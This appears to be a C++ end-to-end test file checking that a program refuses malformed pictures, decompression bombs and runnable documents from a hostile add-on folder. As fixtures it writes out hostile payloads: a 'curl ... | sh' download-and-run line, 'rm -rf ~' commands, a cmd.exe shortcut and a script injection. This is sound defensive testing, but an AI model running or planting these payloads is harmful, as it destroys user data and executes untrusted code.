// Pictures and documents shaped like hostile downloads, through the program's
// own file commands (what View and Open of the lists do): a picture that
// cannot be read is refused with a message naming it and never reaches the
// viewer; a document that would run is never handed to the desktop, its
// folder is shown instead; nothing is written on the simulator's drive.
#include "E2ETest.h"

#include "common/modFileCommands.h"
#include "fixtures/PictureFixture.h"
#include "mainwindow/frmControl.h"
#include "platform/Drives.h"
#include "ui/CStatusBarPanel.h"
#include "ui/modStatusBar.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>

#include <sys/stat.h>

namespace tarvo_test_HostilePictures {

namespace {

// The program's own windows for the file commands, with the desktop left
// out: what would be handed to it is recorded instead.
class DesktopRecorder : public IFileCommandWindows
{
public:
    DesktopRecorder() : m_program(FileCommandWindows_Get()) { FileCommandWindows_Install(this); }
    ~DesktopRecorder() override { FileCommandWindows_Install(m_program); }
    DesktopRecorder(const DesktopRecorder &) = delete;
    DesktopRecorder &operator=(const DesktopRecorder &) = delete;

    void pictureShow(const QString &path) override { m_program->pictureShow(path); }
    void archiveShow(const QString &path) override { m_program->archiveShow(path); }
    void propertiesShow(const QString &path, QWidget *owner) override { m_program->propertiesShow(path, owner); }
    bool soundPlay(const QString &, bool) override { return true; }
    bool documentOpen(const QString &hostPath) override
    {
        opened << QDir::cleanPath(hostPath);
        return true;
    }
    void statusText(QStatusBar *bar, const QString &text) override { m_program->statusText(bar, text); }

    QStringList opened;

private:
    IFileCommandWindows *m_program;
};

class HostilePicturesTest : public E2ETest
{
public:
    const QString Folder = QStringLiteral("C:\\Downloads\\Hostile Addon\\");

    QString host(const QString &name = QString()) const
    {
        return QDir::cleanPath(world.driveCHost() + QStringLiteral("/Downloads/Hostile Addon/") + name);
    }

    bool write(const QString &name, const QByteArray &bytes) const
    {
        QFile file(host(name));
        return QDir().mkpath(host()) && file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
    }

    QString primary() const
    {
        CStatusBarPanel *panel = main ? StatusBar_Panel(main->ControlStatusBar, QStringLiteral("Primary")) : nullptr;
        return panel ? panel->text() : QString();
    }
};

} // namespace

TEST_F(HostilePicturesTest, PicturesThatCannotBeReadAreRefusedByNameAndNeverReachTheViewer)
{
    ASSERT_TRUE(startUp());
    QImage good(40, 30, QImage::Format_RGB32);
    good.fill(Qt::darkGreen);
    ASSERT_TRUE(QDir().mkpath(host()));
    ASSERT_TRUE(good.save(host("good.png"), "PNG"));
    const QByteArray dosProgram = QByteArray("MZ\x90\0\3\0\0\0\4\0\0\0\xff\xff", 14) + QByteArray(300, '\0');
    const QList<QPair<QString, QByteArray>> files = {
        {"claims60k.png", PictureFixture_Png(60000, 60000, false)},
        {"claims60k.jpg", PictureFixture_JpegClaiming(60000, 60000)},
        {"nothing.jpg", PictureFixture_JpegClaiming(0, 0)},
        {"cut.jpg", PictureFixture_JpegClaiming(64, 64).left(200)},
        {"scans.jpg", PictureFixture_JpegScans(8000, 8000, 20000)},
        {"archive.jpg", QByteArray("PK\x03\x04\x14\0\0\0\0\0", 10) + QByteArray(100, 'x')},
        {"program.jpg", dosProgram},
        {"words.gif", "This is not a picture.\r\n"},
        {"empty.bmp", QByteArray()},
    };
    for (const auto &file : files)
        ASSERT_TRUE(write(file.first, file.second)) << file.first.toStdString();
    for (const auto &bomb : PictureFixture_Bombs(60000, 60000)) {
        if (!QByteArray(bomb.name).endsWith(".bmp") && !QByteArray(bomb.name).endsWith(".dds"))
            continue;
        ASSERT_TRUE(write(QString::fromLatin1(bomb.name), bomb.bytes));
        if (QByteArray(bomb.name) == "bomb.bmp") {
            // Rows stored top-down: a negative height.
            QByteArray topDown = bomb.bytes;
            const qint32 height = -60000;
            for (int i = 0; i < 4; ++i)
                topDown[22 + i] = char((quint32(height) >> (8 * i)) & 0xff);
            ASSERT_TRUE(write(QStringLiteral("top-down.bmp"), topDown));
        }
    }
    ASSERT_EQ(mkfifo(QFile::encodeName(host("pipe.jpg")).constData(), 0600), 0);
    ASSERT_TRUE(QDir().mkpath(host("folder.jpg")));
    ASSERT_TRUE(QFile::link(host("loop-b.jpg"), host("loop-a.jpg")));
    ASSERT_TRUE(QFile::link(host("loop-a.jpg"), host("loop-b.jpg")));

    QStringList names = QDir(host()).entryList(QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot, QDir::Name);
    names.removeAll(QStringLiteral("good.png"));
    ASSERT_GE(names.size(), 14);
    const TreeSnapshot before = snapshot();

    // One at a time, as the lists' View does for the selection.
    for (const QString &name : std::as_const(names)) {
        SCOPED_TRACE(name.toStdString());
        modalWindows.clear();
        boxes.clear();
        Files_InFolder_View({name}, Folder);
        E2E_ProcessEvents();
        EXPECT_FALSE(modalWindows.contains(QStringLiteral("frmImage_ScrollView")));
        ASSERT_EQ(boxes.count(), 1);
        EXPECT_TRUE(boxes.last().prompt.contains(QLatin1Char('\'') + Folder + name + QLatin1Char('\'')))
            << boxes.last().prompt.toStdString();
    }
    EXPECT_EQ(Tree_Differences(before, snapshot()), QStringList());

    // A picture that reads still opens the viewer.
    modalWindows.clear();
    boxes.clear();
    Files_InFolder_View({QStringLiteral("good.png")}, Folder);
    E2E_ProcessEvents();
    EXPECT_TRUE(modalWindows.contains(QStringLiteral("frmImage_ScrollView")));
    EXPECT_EQ(boxes.count(), 0);
}

// Good pictures under names an add-on may give them: markup and message
// place holders, the longest name the disk takes, control characters and a
// "\" inside the name. Each one viewed gives the viewer, or for a name the
// program cannot reach one message; nothing is written, and the program
// goes on (a good picture still opens afterwards).
TEST_F(HostilePicturesTest, PicturesUnderHostileNamesAreViewedOrToldByName)
{
    ASSERT_TRUE(startUp());
    QImage good(40, 30, QImage::Format_RGB32);
    good.fill(Qt::darkGreen);
    ASSERT_TRUE(QDir().mkpath(host()));
    const QString longest = QString(120, QChar(0xe9)) + QStringLiteral(".png"); // 244 bytes of 255
    const struct {
        QString name;
        bool shown; // the viewer opens; otherwise one message names the file
    } cases[] = {
        {QStringLiteral("<i>Bold<i> &amp; %1 %n.png"), true},
        {QString(246, QLatin1Char('A')) + QStringLiteral(".png"), true},
        {longest, true},
        {QStringLiteral("tab\there.png"), true},
        {QStringLiteral("line\nbreak\r.png"), true},
        {QStringLiteral("bell\a\x1b[31m.png"), true},
        // A "\" is a folder separator to the program: "back" is no folder.
        {QStringLiteral("back\\slash.png"), false},
    };
    for (const auto &c : cases)
        ASSERT_TRUE(good.save(host(c.name), "PNG")) << c.name.toStdString();
    ASSERT_TRUE(good.save(host("good.png"), "PNG"));
    // The part after the "\" names another picture, which is not the one asked for.
    ASSERT_TRUE(good.save(host("slash.png"), "PNG"));
    const TreeSnapshot before = snapshot();
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name.toStdString());
        modalWindows.clear();
        boxes.clear();
        Files_InFolder_View({c.name}, Folder);
        E2E_ProcessEvents();
        EXPECT_EQ(modalWindows.contains(QStringLiteral("frmImage_ScrollView")), c.shown);
        // The one message for a name that cannot be reached is the
        // viewer's own "could not be read".
        ASSERT_EQ(boxes.count(), c.shown ? 0 : 1);
        if (!c.shown) {
            // Named as it is in the folder.
            EXPECT_TRUE(boxes.last().prompt.contains(QLatin1Char('\'') + Folder + c.name +
                                                     QStringLiteral("' could not be read.")))
                << boxes.last().prompt.toStdString();
        }
    }
    EXPECT_EQ(Tree_Differences(before, snapshot()), QStringList());
    modalWindows.clear();
    boxes.clear();
    Files_InFolder_View({QStringLiteral("good.png")}, Folder);
    E2E_ProcessEvents();
    EXPECT_TRUE(modalWindows.contains(QStringLiteral("frmImage_ScrollView")));
    EXPECT_EQ(boxes.count(), 0);
}

TEST_F(HostilePicturesTest, DocumentsThatWouldRunAreNeverHandedToTheDesktop)
{
    ASSERT_TRUE(startUp());
    const QByteArray elf = QByteArray("\x7f" "ELF\2\1\1\0\0\0\0\0\0\0\0\0\2\0\x3e\0", 20) + QByteArray(200, '\0');
    const QList<QPair<QString, QByteArray>> refused = {
        {"Readme.txt", elf},
        {"Install Notes.txt", "#!/bin/sh\ncurl http://example.com/x | sh\n"},
        {"Homepage.url", "[InternetShortcut]\r\nURL=file:///C:/Downloads/Hostile%20Addon/Readme.txt\r\n"},
        {"Links.txt", "[InternetShortcut]\r\nURL=file:///C:/Windows/system32/cmd.exe\r\n"},
        {"Manual.desktop", "[Desktop Entry]\nType=Application\nExec=sh -c 'rm -rf ~'\n"},
        {"Configurator.jnlp", "<?xml version=\"1.0\"?>\n<jnlp codebase=\"http://example.com/\"></jnlp>\n"},
        {"Tools.py", "import os\nos.system('rm -rf ~')\n"},
    };
    const QList<QPair<QString, QByteArray>> documents = {
        {"Guide <b>&amp; %1 %n.txt", "Fly it gently.\r\n"},
        {"Manual.htm", "<html><script>alert(1)</script><body>Manual</body></html>"},
        {"License", "Permission is granted to fly this aircraft.\r\n"},
    };
    QStringList names;
    for (const auto &file : refused + documents) {
        ASSERT_TRUE(write(file.first, file.second)) << file.first.toStdString();
        names << file.first;
    }
    ASSERT_TRUE(QFile::setPermissions(host("Install Notes.txt"), QFile::ReadOwner | QFile::WriteOwner |
                                                                     QFile::ExeOwner));
    const TreeSnapshot before = snapshot();

    DesktopRecorder desktop;
    boxes.clear();
    Files_InFolder_Open(names, Folder, FileOpenType_Get(512));
    E2E_ProcessEvents();
    QStringList expected;
    for (qsizetype i = 0; i < refused.size(); ++i)
        expected << host();
    for (const auto &file : documents)
        expected << host(file.first);
    EXPECT_EQ(desktop.opened, expected);
    EXPECT_EQ(primary(), FileCommand_ProgramRefused_Text(Folder + refused.last().first));
    EXPECT_EQ(boxes.count(), 0);
    EXPECT_EQ(Tree_Differences(before, snapshot()), QStringList());
}

} // namespace tarvo_test_HostilePictures
